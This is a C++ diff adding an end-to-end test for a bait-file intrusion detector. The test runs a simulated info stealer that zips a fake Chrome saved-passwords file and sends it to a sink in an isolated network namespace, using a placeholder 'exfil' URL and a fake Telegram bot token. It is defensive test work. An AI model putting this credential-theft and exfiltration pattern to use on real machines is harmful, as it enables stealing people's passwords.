@@ -11,6 +11,7 @@
 #include <set>
 #include <cerrno>
 #include <csignal>
+#include <set>
 #include <sstream>
 #include <thread>
 
@@ -20,6 +21,7 @@
 #include "activity/activity.h"
 #include "alerts/alerts.h"
 #include "base/jsonx.h"
+#include "base/strings.h"
 #include "config/config.h"
 #include "config/secrets.h"
 #include "install/sync.h"
@@ -28,10 +30,12 @@
 #include "people/people.h"
 #include "platform/account.h"
 #include "platform/fs.h"
+#include "platform/random.h"
 #include "platform/linux/model.h"
 #include "platform/machine.h"
 #include "platform/scm.h"
 #include "platform/testing/child_process.h"
+#include "platform/testing/host_files.h"
 #include "platform/testing/https_server.h"
 #include "platform/testing/machine_root.h"
 #include "platform/testing/netns.h"
@@ -85,7 +89,9 @@ class ServiceE2E : public testing::MachineRootFixture {
 
   // Plants the default baits for a person made in the machine model (of this test's root, or of
   // the root given, which VEQ_MACHINE_ROOT then names); the planted bait files.
-  std::vector<std::string> plant(bool instantFreeze, const std::string& otherRoot = "") {
+  // inUse runs once the person exists, before the baits are planted.
+  std::vector<std::string> plant(bool instantFreeze, const std::string& otherRoot = "",
+                                 const std::function<void()>& inUse = nullptr) {
     if (!otherRoot.empty()) {
       setenv("VEQ_MACHINE_ROOT", otherRoot.c_str(), 1);
       platform::ResetMachineCache();
@@ -96,6 +102,7 @@ class ServiceE2E : public testing::MachineRootFixture {
                                  std::filesystem::perms::others_exec | std::filesystem::perms::group_exec,
                                  std::filesystem::perm_options::add);
     auto a = AddPerson("alex", kPersonUid);
+    if (inUse) inUse();
     auto who = people::Lookup(a.sid.str());
     EXPECT_TRUE(who) << who.error().message();
     config::Config cfg = install::RecommendedSettings(*who);
@@ -523,6 +530,152 @@ TEST_F(ServiceE2E, ABaitReadReachesThePhoneByMail) {
   ASSERT_NE(end, t.end());
   ASSERT_NE(end, t.begin());
   EXPECT_EQ(*std::prev(end), "Alert " + got->ID);
+}
+
+// A network namespace of the test's own, joined to the test's by a veth pair.
+class FarNetwork {
+ public:
+  FarNetwork() {
+    auto r = platform::RandomU64();
+    tag_ = fmt::format("{:06x}", r & 0xFFFFFF);
+    name_ = "veq-" + tag_;
+    const std::string net = fmt::format("198.18.{}.", (r >> 24) & 0xFF);
+    const int last = static_cast<int>(((r >> 32) & 0x3F) * 4);
+    near_ = net + std::to_string(last + 1);
+    far_ = net + std::to_string(last + 2);
+    ok_ = ip({"netns", "add", name_}) &&
+          ip({"link", "add", "vq" + tag_ + "a", "type", "veth", "peer", "name", "vq" + tag_ + "b"}) &&
+          ip({"link", "set", "vq" + tag_ + "b", "netns", name_}) && ip({"addr", "add", near_ + "/30", "dev", "vq" + tag_ + "a"}) &&
+          ip({"link", "set", "vq" + tag_ + "a", "up"}) && ip({"-n", name_, "addr", "add", far_ + "/30", "dev", "vq" + tag_ + "b"}) &&
+          ip({"-n", name_, "link", "set", "vq" + tag_ + "b", "up"});
+  }
+  ~FarNetwork() {
+    (void)ip({"link", "del", "vq" + tag_ + "a"});
+    (void)ip({"netns", "del", name_});
+  }
+  bool ok() const { return ok_; }
+  const std::string& name() const { return name_; }
+  const std::string& far() const { return far_; }
+
+ private:
+  static bool ip(std::vector<std::string> args) {
+    args.insert(args.begin(), "/usr/sbin/ip");
+    ChildProcess c;
+    if (!c.Start(args)) return false;
+    auto rc = c.Wait();
+    return rc && *rc == 0;
+  }
+  std::string tag_, name_, near_, far_;
+  bool ok_ = false;
+};
+
+// A stealer of the person's: it keeps the person's real saved passwords open, packs a copy into a
+// zip in Temp, sends it to a server on another network, then reads a bait. The catch's autopsy
+// names all of that, keeps the evidence, and the person hears of it on the desktop.
+TEST_F(ServiceE2E, TheAutopsyOfAStealerNamesWhatItTookAndWhereItWent) {
+  const std::string profile = "C:\\Users\\alex\\AppData\\Local";
+  const std::string loginData = profile + "\\Google\\Chrome\\User Data\\Default\\Login Data";
+  auto own = [&](const std::string& winPath, const std::string& content) {
+    const std::string host = Host(winPath);
+    std::filesystem::create_directories(std::filesystem::path(host).parent_path());
+    if (!content.empty()) std::ofstream(host, std::ios::binary) << content;
+    // The person's own: every folder from the profile down, and the file.
+    for (auto p = std::filesystem::path(host); p.string().size() >= Host(profile).size(); p = p.parent_path())
+      (void)testing::HostChown(p.string(), kPersonUid);
+  };
+  auto files = plant(false, "", [&] {
+    const std::string chrome = Host("C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe");
+    std::filesystem::create_directories(std::filesystem::path(chrome).parent_path());
+    std::ofstream(chrome, std::ios::binary) << "MZ";
+    own(profile + "\\Google\\Chrome\\User Data\\Local State", "{\"profile\":{\"info_cache\":{\"Default\":{}}}}");
+    own(loginData, std::string("SQLite format 3\0", 16) + "logins: alex@example.org hunter2");
+    own(profile + "\\Temp\\x", "");
+  });
+  ASSERT_FALSE(files.empty());
+  FarNetwork far;
+  if (!far.ok()) GTEST_SKIP() << "this machine can't make a network namespace with a veth pair";
+  ChildProcess server;
+  ASSERT_TRUE(server.Start({"/usr/sbin/ip", "netns", "exec", far.name(), VEQ_PROC_CHILD, "sink", far.far(), "5555"}));
+  ASSERT_EQ(server.ReadLine(), "listening");
+
+  // The person's desktop, where their `veq notify` records what it shows.
+  const std::string desk = root() + "/desktop";
+  std::filesystem::create_directories(desk);
+  std::filesystem::permissions(desk, std::filesystem::perms::all);
+  ChildProcess service;
+  ASSERT_TRUE(startListening(service)) << logText();
+  const std::string hex = str::ToLower(str::HexEncode(platform::RandomBytes(6)));
+  const std::string url = "https://exfil-" + hex + ".example.net/upload";
+  const std::string token = "7312456890:AA" + hex + std::string(33 - hex.size(), 'q');
+  const std::string zip = profile + "\\Temp\\loot-" + hex + ".zip";
+  ChildProcess stealer;
+  ASSERT_TRUE(stealer.Start({"/usr/bin/setpriv", "--reuid=1000", "--regid=1000", "--clear-groups", readerProgram(),
+                             "stealer", Host(loginData), Host(zip), far.far(), "5555", Host(files[0]), url, token}));
+  ASSERT_EQ(stealer.ReadLine(), "connected") << logText();
+  ASSERT_TRUE(stealer.WriteLine("go"));
+  auto done = stealer.ReadLine();
+  ASSERT_TRUE(done && done->starts_with("done ") && numbers(*done).at(0) > 0) << done.value_or("");
+  auto got = server.ReadLine();
+  ASSERT_TRUE(got && got->starts_with("got ")) << got.value_or("");
+
+  auto caught = waitForAlert([&](const alerts::Alert& a) {
+    return a.Process && a.Process->PID == stealer.pid() && a.Autopsy && !a.Autopsy->Finished.IsZero();
+  });
+  if (!caught) caught = waitForAlert([&](const alerts::Alert& a) {  // a slow machine: a minute more
+    return a.Process && a.Process->PID == stealer.pid() && a.Autopsy && !a.Autopsy->Finished.IsZero();
+  });
+  ASSERT_TRUE(caught) << logText();
+  const alerts::Autopsy& au = *caught->Autopsy;
+  EXPECT_EQ(au.Answer, "read") << jsonx::Marshal(au, 2);
+  std::set<std::string> how;
+  for (const auto& r : au.Reads)
+    if (r.Path == loginData) how.insert(r.How);
+  EXPECT_TRUE(how.contains("the flight recorder saw it open it")) << jsonx::Marshal(au.Reads, 2);
+  EXPECT_TRUE(how.contains("it has it open right now")) << jsonx::Marshal(au.Reads, 2);
+  std::set<std::string> addresses;
+  for (const auto& a : au.Addresses) addresses.insert(a.Kind + " " + a.Value);
+  EXPECT_TRUE(addresses.contains("url " + url)) << jsonx::Marshal(au.Addresses, 2);
+  EXPECT_TRUE(addresses.contains("telegram-bot " + token)) << jsonx::Marshal(au.Addresses, 2);
+  bool zipped = false;
+  for (const auto& st : au.Staged)
+    if (st.Path == zip)
+      for (const auto& e : st.Entries) zipped |= e.Name == "Login Data" && !e.What.empty();
+  EXPECT_TRUE(zipped) << jsonx::Marshal(au.Staged, 2);
+  // The network record hears of processes through the kernel's process connector, which answers
+  // only in the machine's first network namespace: in the test's own it can't start, and the send
+  // verdict says so rather than "nothing".
+  EXPECT_EQ(au.Sent, "cannot-tell") << jsonx::Marshal(au.Sends, 2);
+  EXPECT_TRUE(std::any_of(au.SentWhy.begin(), au.SentWhy.end(), [](const std::string& w) {
+    return w.find("network record") != std::string::npos && w.find("wasn't running") != std::string::npos;
+  })) << jsonx::Marshal(au.SentWhy, 2);
+
+  // The evidence: the record less the chat clients' findings, the sample and the memory image.
+  ASSERT_FALSE(au.Evidence.empty());
+  const std::string evidence = Host(au.Evidence);
+  EXPECT_TRUE(std::filesystem::exists(evidence + "/README.txt"));
+  auto stored = platform::ReadFile(au.Evidence + "\\autopsy.json");
+  ASSERT_TRUE(stored);
+  alerts::Autopsy less = au;
+  less.Clients.clear();
+  auto storedJson = jsonx::Parse(*stored), wantJson = jsonx::Parse(jsonx::Marshal(less));
+  ASSERT_TRUE(storedJson && wantJson) << *stored;
+  EXPECT_EQ(*storedJson, *wantJson);
+  EXPECT_TRUE(std::filesystem::exists(evidence + "/program/" + caught->ExeName() + ".sample"));
+  EXPECT_TRUE(std::filesystem::exists(fmt::format("{}/memory/pid-{}.bin", evidence, stealer.pid())));
+  EXPECT_TRUE(au.MemoryImage);
+
+  // veq notify showed it in the person's session.
+  const std::string title = "VEQ: what " + caught->ExeName() + " had already opened";
+  EXPECT_TRUE(WaitFor([&] {
+    std::ifstream in(desk + "/boxes.jsonl");
+    for (std::string line; std::getline(in, line);)
+      if (auto j = jsonx::Parse(line); j && j->value("title", "") == title) return true;
+    return false;
+  }, 60s)) << logText();
+  // Looked into while frozen; ended now.
+  EXPECT_TRUE(testing::ProcessStopped(stealer.pid()));
+  ASSERT_TRUE(procinfo::KillTree(stealer.pid()));
+  EXPECT_TRUE(WaitFor([&] { return !testing::ProcessRunning(stealer.pid()); }, 60s));
 }
 
 // The person is told and answers: the real `veq notify` runs as the person in their session, shows
